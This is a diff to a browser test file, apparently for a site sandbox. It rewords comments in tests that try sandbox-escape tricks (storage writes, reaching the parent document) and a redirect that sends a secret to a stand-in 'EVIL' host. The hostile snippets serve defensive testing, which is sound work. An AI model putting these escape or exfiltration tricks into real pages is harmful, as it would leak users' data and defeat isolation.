@@ -94,7 +94,7 @@ test('a site is published, changed, opened by somebody else in its new version, 
   await page.context().close()
 })
 
-/** Each writes into the page's text when it got what it wanted. */
+/** Each trick that works shows, either in the page's text or at the stranger's server. */
 const TRICKS: Readonly<Record<string, string>> = {
   storage: `localStorage.mine = 1; got('storage')`,
   parent: `parent.parent.document.body.id; got('parent')`,
@@ -143,7 +143,7 @@ const later = () => { location = EVIL + 'leave?secret' }
   const questions = page.getByRole('dialog')
   await questions.getByText('"number 1"').waitFor()
   expect(await questions.count()).toBe(1)
-  // A no is meant for all that it asked at once.
+  // A no is the answer to everything that the page asked at the same time.
   await questions.getByRole('button', { name: 'No' }).click({ delay: 600 })
   await expect.poll(() => questions.count()).toBe(0)
   expect(
